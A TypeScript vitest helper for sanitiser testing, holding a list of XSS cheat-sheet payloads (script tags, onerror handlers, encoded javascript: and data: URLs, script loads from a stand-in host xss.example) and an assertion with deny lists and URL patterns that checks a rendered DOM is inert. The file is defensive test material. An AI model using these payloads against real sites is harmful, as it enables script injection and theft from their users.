/*
 * Holds hostile markup samples and an assertion that a DOM tree contains nothing that could act on
 * such input. The assertion reads parsed elements rather than HTML text, so character entities are
 * already decoded when it looks. It first refuses whole elements by selector, then walks the
 * descendants for their attributes, image origins and link schemes. The samples are not read by
 * it; a test has to render them and pass the containing element.
 */
import { expect } from 'vitest';

/** Filter-evasion vectors of the well-known XSS cheat sheet, as a server or a push might carry them. */
export const XSS_VECTORS: readonly string[] = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=http://xss.example/xss.js></SCRIPT>',
  '<<SCRIPT>alert("XSS");//<</SCRIPT>',
  '<IMG SRC="javascript:alert(\'XSS\');">',
  "<IMG SRC=JaVaScRiPt:alert('XSS')>",
  '<IMG SRC=`javascript:alert("RSnake says, \'XSS\'")`>',
  '<IMG """><SCRIPT>alert("XSS")</SCRIPT>">',
  '<IMG SRC=# onmouseover="alert(\'xxs\')">',
  '<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>',
  '<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">',
  '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>',
  '<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>',
  '<IMG SRC="jav\tascript:alert(\'XSS\');">',
  '<IMG SRC="jav&#x09;ascript:alert(\'XSS\');">',
  '<IMG SRC="jav&#x0A;ascript:alert(\'XSS\');">',
  '<IMG SRC=" &#14;  javascript:alert(\'XSS\');">',
  '<SCRIPT/XSS SRC="http://xss.example/xss.js"></SCRIPT>',
  '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>',
  '<iframe src=http://xss.example/scriptlet.html <',
  '<a href="javascript:alert(1)">klik</a>',
  '<a href="JaVaScRiPt:alert(1)">klik</a>',
  '<a href="&#106;avascript:alert(1)">klik</a>',
  '<a href="vbscript:msgbox(1)">klik</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">klik</a>',
  '<INPUT TYPE="IMAGE" SRC="javascript:alert(\'XSS\');">',
  '<BODY BACKGROUND="javascript:alert(\'XSS\')">',
  '<IMG DYNSRC="javascript:alert(\'XSS\')">',
  '<STYLE>li {list-style-image: url("javascript:alert(\'XSS\')");}</STYLE><UL><LI>XSS</br>',
  "<svg/onload=alert('XSS')>",
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><a><animate attributeName=href values=javascript:alert(1) /><text x=20 y=20>klik</text></a></svg>',
  '<svg><set attributeName="href" to="javascript:alert(1)"/></svg>',
  '<math><a xlink:href="javascript:alert(1)">klik</a></math>',
  '<LINK REL="stylesheet" HREF="javascript:alert(\'XSS\');">',
  "<STYLE>@import'http://xss.example/xss.css';</STYLE>",
  '<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert(\'XSS\');">',
  '<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">',
  '<IFRAME SRC="javascript:alert(\'XSS\');"></IFRAME>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<FRAMESET><FRAME SRC="javascript:alert(\'XSS\');"></FRAMESET>',
  '<TABLE BACKGROUND="javascript:alert(\'XSS\')">',
  '<TABLE><TD BACKGROUND="javascript:alert(\'XSS\')">',
  '<DIV STYLE="background-image: url(javascript:alert(\'XSS\'))">',
  '<DIV STYLE="width: expression(alert(\'XSS\'));">',
  '<span style="color: red; background: url(http://xss.example/track.png)">warna</span>',
  '<BASE HREF="javascript:alert(\'XSS\');//">',
  '<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.example/scriptlet.html"></OBJECT>',
  '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcv MjAwMC9zdmciIHhtbG5zOnhsaW5rPSJodHRwOi8vd3d3LnczLm9yZy8xOTk5L3hs aW5rIiB2ZXJzaW9uPSIxLjAiIHg9IjAiIHk9IjAiIHdpZHRoPSIxOTQiIGhlaWdodD0iMjAw IiBpZD0ieHNzIj48c2NyaXB0IHR5cGU9InRleHQvZWNtYXNjcmlwdCI+YWxlcnQoIlh TUyIpOzwvc2NyaXB0Pjwvc3ZnPg==" type="image/svg+xml" AllowScriptAccess="always"></EMBED>',
  '<form action="javascript:alert(1)"><button formaction="javascript:alert(2)">kirim</button></form>',
  '<img src="https://tracker.example/pixel.gif">',
  '<img src="data:image/svg+xml,<svg onload=alert(1)>">',
  '<details open ontoggle=alert(1)>',
  '<video><source onerror="alert(1)">',
  '<isindex type=image src=1 onerror=alert(1)>',
  '<div onclick="alert(1)" onpointerdown="alert(2)">ketuk</div>',
  '</p><p onmouseover=alert(1)>tutup lebih awal',
  '<!--<img src="--><img src=x onerror=alert(1)//">',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<a href="https://sekolah.example/info" onclick="alert(1)">aman</a>',
];

/**
 * Kept in lower case because expectInert lowercases an attribute's name before looking it up here;
 * an entry with capitals would never match.
 */
const URL_ATTRS = [
  'href',
  'src',
  'action',
  'formaction',
  'xlink:href',
  'data',
  'background',
  'dynsrc',
  'lowsrc',
  'poster',
];
/**
 * Matches in any letter case and after leading white space, so " JaVaScRiPt:alert(1)" is caught,
 * while "/info?u=javascript:" is not, the pattern being anchored at the start. An inline data:
 * image in a src is refused too.
 */
const BAD_URL = /^\s*(?:javascript|vbscript|data):/i;
/**
 * One selector list. The entries beginning with svg match only inside an svg, which matters for
 * whole screens: icons are allowed there, but not animation, links or scripts within them.
 */
const FORBIDDEN =
  'script,iframe,frame,frameset,object,embed,form,meta,base,link,math,style,video,audio,source,isindex,noscript,details,svg animate,svg set,svg a,svg foreignObject,svg script';
// Markup the sanitised HTML never holds, though a screen's own controls and icons do.
const NOT_IN_HTML = 'svg,input,button,textarea,select';

/**
 * `ownControls`: `root` is a whole screen, whose buttons, fields and icons are its own (and it shows no image).
 * Nothing in `root` can run or fetch: no script-bearing element, no event handler, no script URL,
 * no `srcdoc`, no style that loads, no image from anywhere but `allowedOrigins`.
 */
export function expectInert(root: Element, allowedOrigins: readonly string[] = [], ownControls = false): void {
  // For a whole screen, style leaves the list ("math,style,video" becomes "math,video"), because
  // the text of the sheets is checked instead. The replace needs a comma on both sides, so style
  // must not become the first or last entry.
  const forbidden = ownControls ? FORBIDDEN.replace(',style,', ',') : `${FORBIDDEN},${NOT_IN_HTML}`;
  // A screen's own style sheets (the theme's) hold nothing of what was shown.
  for (const css of root.querySelectorAll('style')) expect(css.textContent).not.toMatch(/alert|@import|javascript/i);
  // Only descendants are matched, here and in the loop below, so root's own tag and attributes are
  // not examined.
  expect(root.querySelectorAll(forbidden)).toHaveLength(0);
  if (ownControls) expect(root.querySelectorAll('img')).toHaveLength(0);
  for (const el of root.querySelectorAll('*')) {
    for (const attr of el.attributes) {
      const name = attr.name.toLowerCase();
      // Matching by prefix covers handlers such as onpointerdown without a list; a failure names
      // the place, for example "IMG onerror".
      expect(name.startsWith('on'), `${el.tagName} ${name}`).toBe(false);
      expect(name).not.toBe('srcdoc');
      if (URL_ATTRS.includes(name)) expect(attr.value, `${el.tagName} ${name}`).not.toMatch(BAD_URL);
      if (name === 'style') expect(attr.value).not.toMatch(/url\(|expression|@import/i);
    }
    if (el.tagName === 'IMG') {
      // Origins compare whole, so an allowed entry is scheme, host and any non-default port,
      // without path or trailing slash. A relative src such as "x" resolves against the made-up
      // base host and a data: one has the origin "null", so both fail unless listed.
      expect(allowedOrigins).toContain(new URL(el.getAttribute('src') ?? '', 'http://invalid.invalid').origin);
    }
    if (el.tagName === 'A' && el.hasAttribute('href')) {
      // An allow list, unlike BAD_URL: a relative or fragment href such as "#top" fails as well,
      // while an anchor without href is skipped.
      expect(el.getAttribute('href')).toMatch(/^(?:https?:|mailto:|tel:)/i);
    }
  }
}
